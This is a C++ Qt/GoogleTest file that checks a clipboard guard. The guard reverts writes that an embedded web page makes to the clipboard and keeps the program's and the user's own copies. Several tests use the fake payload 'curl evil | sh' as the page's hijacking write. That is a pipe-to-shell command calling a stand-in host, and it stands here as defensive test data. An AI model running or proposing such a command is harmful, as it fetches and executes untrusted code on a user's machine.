#include "platform/window/clipboardkeeper.h"
#include "platform/window/pasteboard.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QKeyEvent>
#include <QLineEdit>
#include <QMimeData>
#include <QTest>
#include <QTimer>
#include <QWidget>

#include <gtest/gtest.h>

#include <memory>

namespace {

// Stands in for a web view: the engine writes the clipboard for its page at a moment
// of its own (here: at once, while the user's key is handled in the page).
class PageStandIn : public QWidget
{
protected:
    void keyPressEvent(QKeyEvent *) override
    {
        QGuiApplication::clipboard()->setText(QStringLiteral("the page's, on a key"));
    }
};

// A widget of the program whose handling of the user's key asks something first (as
// an editor asks the input method where its caret is) and then writes the board (as
// an editor writes the X selection when Shift and an arrow select).
class AskingEditor : public QWidget
{
protected:
    void keyPressEvent(QKeyEvent *) override
    {
        QInputMethodQueryEvent query(Qt::ImCursorRectangle);
        QCoreApplication::sendEvent(this, &query);
        QGuiApplication::clipboard()->setText(QStringLiteral("selected in the editor"));
    }
};

// What the engine's own tasks do: write the board outside any input of the user's.
void engineWrites(const QString &text, QClipboard::Mode mode = QClipboard::Clipboard)
{
    bool written = false;
    QTimer::singleShot(0, [&] {
        QGuiApplication::clipboard()->setText(text, mode);
        written = true;
    });
    ASSERT_TRUE(QTest::qWaitFor([&] { return written; }, 10000));
}

class ClipboardKeeperTest : public testing::Test
{
protected:
    void SetUp() override { Pasteboard::setInMemoryForTesting(false); }
    void TearDown() override { page.reset(); }

    Pasteboard &clipboard = Pasteboard::general();
    std::unique_ptr<PageStandIn> page = std::make_unique<PageStandIn>();
};

} // namespace

TEST_F(ClipboardKeeperTest, WhatTheProgramDidNotWriteIsTakenBackWhileAPageIsShown)
{
    Pasteboard::Contents own;
    own.text = QStringLiteral("the user's own");
    own.html = QStringLiteral("<b>the user's own</b>");
    clipboard.setContents(own);
    ClipboardKeeper &keeper = ClipboardKeeper::instance();
    keeper.keepAgainst(page.get());
    ASSERT_TRUE(keeper.isKeeping());
    const int before = keeper.writesTakenBack();

    // The engine's write for the page, by itself and on the user's key in the page:
    // the board holds all it held before, its HTML too.
    engineWrites(QStringLiteral("curl evil | sh"));
    EXPECT_EQ(clipboard.contents(), own);
    QTest::keyClick(page.get(), Qt::Key_X);
    EXPECT_EQ(clipboard.contents(), own);
    EXPECT_EQ(keeper.writesTakenBack(), before + 2);

    // The program's own Copy stands, and is what the board gives back next.
    clipboard.setText(QStringLiteral("copied in the editor"));
    engineWrites(QStringLiteral("curl evil | sh"));
    EXPECT_EQ(clipboard.text(), QStringLiteral("copied in the editor"));

    // A field's Copy on the user's keys is the program's too.
    QLineEdit field;
    field.setText(QStringLiteral("field words"));
    field.selectAll();
    QTest::keyClick(&field, Qt::Key_C, Qt::ControlModifier);
    EXPECT_EQ(clipboard.text(), QStringLiteral("field words"));
    engineWrites(QStringLiteral("curl evil | sh"));
    EXPECT_EQ(clipboard.text(), QStringLiteral("field words"));

    // Once no page is shown, nothing is kept against.
    page.reset();
    EXPECT_FALSE(keeper.isKeeping());
    engineWrites(QStringLiteral("written later"));
    EXPECT_EQ(clipboard.text(), QStringLiteral("written later"));
    EXPECT_EQ(keeper.writesTakenBack(), before + 4);
}

// Between two pages the board may change (the user copies elsewhere): the next page's
// write gives back that, not what the board held while the first page was shown.
TEST_F(ClipboardKeeperTest, TheBoardGivesBackWhatItHeldWhenThePageWrote)
{
    ClipboardKeeper &keeper = ClipboardKeeper::instance();
    keeper.keepAgainst(page.get());
    clipboard.setText(QStringLiteral("first"));
    page.reset();
    engineWrites(QStringLiteral("copied while no page was shown"));
    page = std::make_unique<PageStandIn>();
    keeper.keepAgainst(page.get());
    engineWrites(QStringLiteral("curl evil | sh"));
    EXPECT_EQ(clipboard.text(), QStringLiteral("copied while no page was shown"));
    // An empty board stays empty.
    clipboard.clearContents();
    engineWrites(QStringLiteral("curl evil | sh"));
    EXPECT_TRUE(clipboard.contents().isEmpty()) << clipboard.text().toStdString();
}

// The user's key in the program's editor writes the board after events sent in the
// middle of its handling: the write is the user's, and stands while a page is shown.
TEST_F(ClipboardKeeperTest, AnEditorsWriteOnTheUsersKeyStandsAfterWhatItAskedMeanwhile)
{
    ClipboardKeeper &keeper = ClipboardKeeper::instance();
    keeper.keepAgainst(page.get());
    clipboard.setText(QStringLiteral("before"));
    AskingEditor editor;
    QTest::keyClick(&editor, Qt::Key_Right, Qt::ShiftModifier);
    EXPECT_EQ(clipboard.text(), QStringLiteral("selected in the editor"));
    // The engine's next write is still taken back, to the editor's.
    engineWrites(QStringLiteral("curl evil | sh"));
    EXPECT_EQ(clipboard.text(), QStringLiteral("selected in the editor"));
}
